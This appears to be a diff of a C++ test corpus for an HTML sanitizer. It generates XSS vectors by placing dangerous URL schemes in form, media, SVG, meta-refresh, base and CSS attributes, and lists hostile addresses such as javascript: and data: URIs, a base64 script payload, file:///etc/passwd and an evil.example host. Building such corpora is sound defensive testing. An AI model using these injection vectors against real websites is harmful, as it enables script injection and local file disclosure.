+        {"<form action=\"", "\"><button style=\"height:20px;width:100px\">f</button></form>"},
+        {"<form><button style=\"height:20px;width:100px\" formaction=\"", "\">b</button></form>"},
+        {"<input type=image src=\"", "\">"},
+        {"<video poster=\"", "\"></video>"},
+        {"<video src=\"", "\"></video>"},
+        {"<audio src=\"", "\"></audio>"},
+        {"<source src=\"", "\">"},
+        {"<track src=\"", "\">"},
+        {"<table background=\"", "\"><tr><td>t</td></tr></table>"},
+        {"<blockquote cite=\"", "\">q</blockquote>"},
+        {"<link rel=stylesheet href=\"", "\">"},
+        {"<base href=\"", "\"><a href=x style=\"display:block;height:20px\">b</a>"},
+        {"<svg><a xlink:href=\"", "\"><rect width=50 height=20 /></a></svg>"},
+        {"<svg><image href=\"", "\"/></svg>"},
+        {"<math><mi xlink:href=\"", "\">m</mi></math>"},
+        {"<meta http-equiv=refresh content=\"0;url=", "\">"},
+        {"<div style=\"background:url(", ")\">s</div>"},
+    };
+    std::vector<Raw> out;
+    for (const auto& slot : slots) {
+        // Each slot gets every scheme in one vector of its own per scheme family.
+        for (const char* scheme : schemes) storage.push_back(std::string(slot.open) + scheme + slot.close);
+    }
+    for (const auto& html : storage) out.push_back({"dangerous schemes in URL attributes", html.c_str()});
+    return out;
+}
+
+}  // namespace
+
+std::vector<Vector> htmlVectors(const std::string& beacon) {
+    std::vector<std::string> handlerStorage;
+    std::vector<std::string> urlStorage;
+    std::vector<Raw> all;
+    for (const auto& raw : kPurifierAndMutation) all.push_back(raw);
+    for (const auto& raw : kCheatSheet) all.push_back(raw);
+    for (const auto& raw : kBridges) all.push_back(raw);
+    const auto handlers = handlerVectors(handlerStorage);
+    all.insert(all.end(), handlers.begin(), handlers.end());
+    const auto urls = urlVectors(urlStorage);
+    all.insert(all.end(), urls.begin(), urls.end());
+    std::vector<Vector> vectors;
+    std::set<std::string> seen;
+    for (const auto& raw : all) {
+        const std::string id = "v" + std::to_string(vectors.size());
+        const std::string html = fill(raw.html, id, beacon);
+        if (!seen.insert(raw.html).second) throw std::logic_error(std::string("a vector twice: ") + raw.html);
+        vectors.push_back({id, raw.source, html});
+    }
+    return vectors;
+}
+
+std::vector<std::string> hostileAddresses() {
+    return {
+        "javascript:canary('address')",
+        "JaVaScRiPt:canary('address')",
+        " javascript:canary('address')",
+        "data:text/html,<script>canary('address')</script>",
+        "data:text/html;base64,PHNjcmlwdD5jYW5hcnkoJ2FkZHJlc3MnKTwvc2NyaXB0Pg==",
+        "vbscript:msgbox(1)",
+        "file:///etc/hostname",
+        "file://localhost/etc/passwd",
+        "FILE:///etc/passwd",
+        "about:srcdoc",
+        "blob:http://127.0.0.1/x",
+        "tel:+15550100",
+        "kqprotocol://x",
+        "re-callback://1",
+        "filesystem:http://127.0.0.1/x",
+        "view-source:http://127.0.0.1:9/",
+        "chrome://version",
+        "https:example.com",
+        "//evil.example/x",
+    };
+}
+
+const std::vector<std::string>& allowedRequestKinds() {
+    static const std::vector<std::string> kinds = {
+        "image",     "srcset",      "source", "poster",     "video",      "audio", "video-source",
+        "svg-image", "style-image", "font",   "background", "stylesheet", "import"};
+    return kinds;
+}
+
+}  // namespace hostilecorpus
